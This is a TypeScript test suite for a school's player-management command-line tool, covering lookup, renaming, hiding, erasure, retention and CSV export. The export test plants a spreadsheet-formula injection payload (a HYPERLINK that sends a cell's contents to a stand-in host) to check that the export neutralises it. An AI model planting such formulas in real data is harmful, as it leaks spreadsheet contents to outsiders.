// The school's tool on each database the wire suite runs on (app.test.ts,
// postgres.test.ts): the tool opens its own connection, as the command does
// beside a running server, and the ranking is read over HTTP.

import { readFileSync, statSync } from 'node:fs';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { startServer, type RunningServer } from './app.ts';
import { runPlayersTool, type ChangeEntry } from './players-tool.ts';
import { RANKING_HEADER } from './ranking-html.ts';
import { openRepository, type Repository } from './repository.ts';
import { rankingRows, register, submit, tempDir } from './test-helpers.ts';
import type { Backend } from './wire-suite.ts';

/**
 * Copied into a plain array, to stand as the first row of each expected ranking.
 */
const HEADER = [...RANKING_HEADER];

/**
 * Registers one describe block for the given backend. The backend is called again before each
 * test, so no players carry over from one test to the next.
 */
export function describePlayersSuite(name: string, backend: Backend): void {
  describe(`the school's tool on ${name}`, () => {
    let server: RunningServer;
    let base: string;
    let repository: Repository;
    let cleanup: () => Promise<void>;
    let printed: string[];
    let complaints: string[];
    let log: { entry: ChangeEntry; message: string }[];

    beforeEach(async () => {
      const made = await backend();
      cleanup = made.cleanup;
      // No reused ranking, so the changes of another process show on the next read.
      server = await startServer({ ...made.options, rateLimitMax: 0, rankingCacheMs: 0, logLevel: 'silent', staticDir: '/nonexistent' });
      base = server.url;
      // The same folder, database and schema as the server's, so both connections see the same
      // players. The empty dataDir only fills the field for a backend that gives none.
      const { dataDir = '', databaseUrl, pgSchema } = made.options;
      repository = await openRepository({ dataDir, databaseUrl, pgSchema, pgPoolSize: 1 });
      printed = [];
      complaints = [];
      log = [];
    });

    // Both connections are closed before the backend's cleanup, which must not take the storage
    // away while either still uses it.
    afterEach(async () => {
      await repository.close();
      await server.close();
      await cleanup();
    });

    // Runs the command within the test process and gives the status it would exit with: 0 for
    // done, 1 when the player or pending name is not there, 2 for a command that cannot be
    // understood. The callbacks look up the three arrays when called, so they fill the ones
    // beforeEach made for the current test.
    const tool = (...args: string[]): Promise<number> =>
      runPlayersTool(args, repository, {
        print: (text) => printed.push(text),
        complain: (text) => complaints.push(text),
        logChange: (entry, message) => log.push({ entry, message }),
      });

    async function play(player: string, email: string, totals: number[], birth?: string): Promise<void> {
      expect((await register(base, player, email, birth)).status).toBe(200);
      for (const total of totals) expect((await submit(base, `${email}$$${total}`)).status).toBe(200);
    }

    // Throws when no player has the address, so a test that erases someone must read the id first.
    const idOf = async (email: string): Promise<number> => (await repository.player(email))!.player.id;

    it('finds players by part of a name or an e-mail, in any letter case, accents or not', async () => {
      await play('José Gomes', 'jose@x.org', [70]);
      await play('Ana Joseph', 'ana@escola.example', []);
      await play('Bia', 'bia@x.org', []);
      await register(base, 'Bia Josefina', 'bia@x.org');

      expect(await tool('find', 'JOSE')).toBe(0);
      expect(printed[0]!.split('\n')).toEqual([
        'E-MAIL              NAME        SHOWN AS  CAMPAIGNS',
        'jose@x.org          José Gomes  José G.   1',
        'ana@escola.example  Ana Joseph  Ana J.    0',
        'bia@x.org           Bia         Bia       0          pending name: Bia Josefina',
      ]);
      expect(await tool('find', 'escola')).toBe(0);
      expect(printed[1]!.split('\n').slice(1).map((line) => line.split(' ')[0])).toEqual(['ana@escola.example']);
      // Finding nobody is still a success: status 0, with the message printed rather than
      // complained.
      expect(await tool('find', 'zz')).toBe(0);
      expect(printed[2]).toBe('No player\'s name or e-mail holds "zz".');
    });

    it('shows everything kept about one player, campaigns included', async () => {
      await play('Ana Maria Gomes', 'ana@x.org', [70, 80], '03/04/2015');
      // The address in capitals reaches the same player. The other name only becomes pending, and
      // the other date of birth is dropped: 03/04/2015 is still shown below.
      await register(base, 'Fulano', 'ANA@x.org', '01/01/2001');
      await tool('hide', 'ana@x.org');
      expect(await tool('show', 'Ana@X.org')).toBe(0);
      const lines = printed.at(-1)!.split('\n');
      // The times are set when the server stores each row, so the expected lines take them from
      // the repository.
      const { player, campaigns } = (await repository.player('ana@x.org'))!;
      expect(lines).toEqual([
        'e-mail:        ana@x.org',
        'name:          Ana Maria Gomes',
        'shown as:      Ana G. (hidden from the ranking)',
        'pending name:  Fulano',
        'date of birth: 03/04/2015',
        `registered:    ${player.registeredAt}`,
        `last seen:     ${player.seenAt} (last registration or campaign)`,
        `last changed:  ${player.updatedAt}`,
        'campaigns:     2 won, 150 combats in all',
        `  ${campaigns[0]!.submittedAt}  70 combats`,
        `  ${campaigns[1]!.submittedAt}  80 combats`,
      ]);
    });

    it('accepts a pending name and renames, the ranking changed at once, one log line each without the data', async () => {
      await play('Ana Gomes', 'ana@x.org', [80]);
      // A stranger with Ana's address tries to rename her: the ranking does not change.
      await register(base, 'Nome Trocado', 'ana@x.org');
      expect(await rankingRows(base)).toEqual([HEADER, ['1', 'Ana G.', '80', '10']]);

      // Spaces around the name are trimmed but the double space inside stays, as the printed line
      // shows. The ranking shows the first name and the initial of the last, so Ana  Beatriz Lima
      // becomes Ana L.
      expect(await tool('rename', 'ana@x.org', '  Ana  Beatriz Lima ')).toBe(0);
      expect(await rankingRows(base)).toEqual([HEADER, ['1', 'Ana L.', '80', '10']]);
      // The school's rename settles the pending one.
      expect(await tool('accept-name', 'ana@x.org')).toBe(1);
      expect(complaints).toEqual(['ana@x.org has no pending name.']);

      await register(base, 'Ana Souza', 'ana@x.org');
      expect(await tool('accept-name', 'ana@x.org')).toBe(0);
      expect(await rankingRows(base)).toEqual([HEADER, ['1', 'Ana S.', '80', '10']]);
      expect(printed).toEqual([
        'Renamed: ana@x.org is now "Ana  Beatriz Lima", shown as "Ana L.".',
        'Accepted: ana@x.org is now "Ana Souza", shown as "Ana S.".',
      ]);

      const id = await idOf('ana@x.org');
      // Three commands ran on this player but only two are logged: the accept-name that found
      // nothing pending changed nothing.
      expect(log.map((l) => l.entry)).toEqual([
        { change: 'rename', player: id },
        { change: 'accept-name', player: id },
      ]);
      // The whole log is searched, messages as well as entries, for parts of the address and of
      // the names used.
      for (const personal of ['ana', 'Ana', 'x.org', 'Lima', 'Souza']) expect(JSON.stringify(log)).not.toContain(personal);
    });

    it('hides a player from the ranking and shows them again, keeping their data', async () => {
      await play('Ana', 'ana@x.org', [80]);
      await play('Bia', 'bia@x.org', [90]);
      expect(await tool('hide', 'ana@x.org')).toBe(0);
      // Places are counted without hidden players: Bia moves up to 1, and goes back to 2 when Ana
      // returns.
      expect(await rankingRows(base)).toEqual([HEADER, ['1', 'Bia', '90', '10']]);
      expect((await repository.player('ana@x.org'))?.campaigns).toHaveLength(1);
      expect(await tool('unhide', 'ana@x.org')).toBe(0);
      expect(await rankingRows(base)).toEqual([HEADER, ['1', 'Ana', '80', '10'], ['2', 'Bia', '90', '10']]);
      const id = await idOf('ana@x.org');
      expect(log.map((l) => l.entry)).toEqual([{ change: 'hide', player: id }, { change: 'unhide', player: id }]);
    });

    it('erases a player and every campaign of theirs, the ranking changed at once', async () => {
      await play('Ana', 'ana@x.org', [80, 90]);
      await play('Bia', 'bia@x.org', [100]);
      const id = await idOf('ana@x.org');
      expect(await tool('erase', 'ana@x.org')).toBe(0);
      expect(await rankingRows(base)).toEqual([HEADER, ['1', 'Bia', '100', '10']]);
      expect(await repository.player('ana@x.org')).toBeNull();
      expect(log).toEqual([{ entry: { change: 'erase', player: id }, message: `player ${id} erased` }]);
      // The same address registering again starts from nothing.
      await register(base, 'Ana', 'ana@x.org');
      // Zero totals and an empty list show that the new registration picked up nothing from the
      // erased campaigns of 80 and 90.
      expect((await repository.player('ana@x.org'))?.player).toMatchObject({ campaigns: 0, combats: 0 });
      expect((await repository.player('ana@x.org'))?.campaigns).toEqual([]);
    });

    it('exports every player as CSV into a file only its owner can read', async () => {
      await play('Ana Gomes', 'ana@x.org', [80], '03/04/2015');
      // Both fields start with a character that a spreadsheet takes for a formula, so each gets an
      // apostrophe. The name also holds a comma and quotes, so it is wrapped in quotes with the
      // inner ones doubled; the address needs no quoting.
      await play('=HYPERLINK("http://x.example/?"&A1) Souza, "Bia"', '-bia@x.org', []);
      const dir = tempDir();
      try {
        const file = join(dir.path, 'players.csv');
        expect(await tool('export', file)).toBe(0);
        // The mask drops the file type bits from mode and leaves the permissions: read and write
        // for the owner, nothing for anyone else.
        expect(statSync(file).mode & 0o777).toBe(0o600);
        // The last line also ends in CRLF, so the split leaves an empty string at the end.
        const lines = readFileSync(file, 'utf8').split('\r\n');
        const [ana, bia] = await repository.players();
        expect(lines).toEqual([
          '\ufeffemail,name,pending_name,birth,registered_at,last_seen_at,updated_at,hidden,campaigns,combats',
          `ana@x.org,Ana Gomes,,03/04/2015,${ana!.registeredAt},${ana!.seenAt},${ana!.updatedAt},false,1,80`,
          `'-bia@x.org,"'=HYPERLINK(""http://x.example/?""&A1) Souza, ""Bia""",,01/02/2003,${bia!.registeredAt},${bia!.seenAt},${bia!.updatedAt},false,0,0`,
          '',
        ]);
        expect(printed).toEqual([`2 players written to ${file}.`]);
        // An export concerns no single player, so its entry carries the number of players in place
        // of an id.
        expect(log.map((l) => l.entry)).toEqual([{ change: 'export', players: 2 }]);
      } finally {
        dir.remove();
      }
    });

    it('retention erases every player unseen since the cutoff, campaigns and all, and keeps those seen after it', async () => {
      // Waiting on both sides of the cutoff keeps it apart from the times stored before and after,
      // which could otherwise fall in the same millisecond.
      const pause = () => new Promise((resolve) => setTimeout(resolve, 5));
      await play('Ana', 'ana@x.org', [80]);
      await play('Bia', 'bia@x.org', [90]);
      await play('Caio', 'caio@x.org', []);
      await play('Duda', 'duda@x.org', [100]);
      await pause();
      const cutoff = new Date();
      await pause();
      // Seen again after the cutoff: Ana by a campaign, Caio by a registration (with another name, even).
      await submit(base, 'ana@x.org$$70');
      await register(base, 'Caio Souza', 'caio@x.org');
      await tool('hide', 'duda@x.org');

      // Bia and Duda were last seen before the cutoff, which makes 2. Ana keeps her older campaign
      // too, hence 80 + 70 = 150 combats and 20 points; Caio is kept but has no campaign to rank.
      expect(await repository.eraseInactive(cutoff)).toBe(2);
      expect(await rankingRows(base)).toEqual([HEADER, ['1', 'Ana', '150', '20']]);
      expect((await repository.players()).map((p) => p.email)).toEqual(['ana@x.org', 'caio@x.org']);
      // The school's own changes do not count as the player being seen.
      expect(await repository.player('duda@x.org')).toBeNull();
      // A second run with the same cutoff finds nobody left to erase.
      expect(await repository.eraseInactive(cutoff)).toBe(0);
    });

    // Each row gives a title, the arguments, the expected status and the complaint. Status 1 is a
    // well-formed command for an address nobody registered; status 2 is a command refused for its
    // form, such as a name of 101 characters, one over the limit.
    it.each<[string, string[], number, RegExp]>([
      ['show', ['show', 'bob@x.org'], 1, /^No player has the e-mail bob@x\.org\.$/],
      ['rename', ['rename', 'bob@x.org', 'Bob'], 1, /^No player has the e-mail bob@x\.org\.$/],
      ['accept-name', ['accept-name', 'bob@x.org'], 1, /^No player has the e-mail bob@x\.org\.$/],
      ['hide', ['hide', 'bob@x.org'], 1, /^No player has the e-mail bob@x\.org\.$/],
      ['unhide', ['unhide', 'bob@x.org'], 1, /^No player has the e-mail bob@x\.org\.$/],
      ['erase', ['erase', 'bob@x.org'], 1, /^No player has the e-mail bob@x\.org\.$/],
      ['a malformed e-mail', ['erase', 'ana.x.org'], 2, /^"ana\.x\.org" is not an e-mail address\./],
      ['an empty name', ['rename', 'ana@x.org', '  '], 2, /^That name cannot be used: name empty\./],
      ['a name over 100 characters', ['rename', 'ana@x.org', 'a'.repeat(101)], 2, /^That name cannot be used: name too long\./],
      ['a name with a control character', ['rename', 'ana@x.org', 'Ana\u202eGomes'], 2, /control characters/],
      ['a rename without the name', ['rename', 'ana@x.org'], 2, /^rename takes an EMAIL and a "NAME"/],
      ['a find without text', ['find'], 2, /^find takes one TEXT\./],
      ['an unknown command', ['delete', 'ana@x.org'], 2, /^There is no command "delete"\./],
      ['no command', [], 2, /^Usage: npm run players -- COMMAND/],
    ])('changes nothing and logs nothing for %s', async (_case, args, status, complaint) => {
      // Ana has to exist, so that the rows naming her address fail because of the command and not
      // for want of a player.
      await play('Ana', 'ana@x.org', [80]);
      const before = await repository.players();
      expect(await tool(...args)).toBe(status);
      expect(complaints).toHaveLength(1);
      expect(complaints[0]).toMatch(complaint);
      expect(printed).toEqual([]);
      expect(log).toEqual([]);
      // Compares whole records, so a change to a name, a total or a stored time would show, not
      // just a missing player.
      expect(await repository.players()).toEqual(before);
    });
  });
}
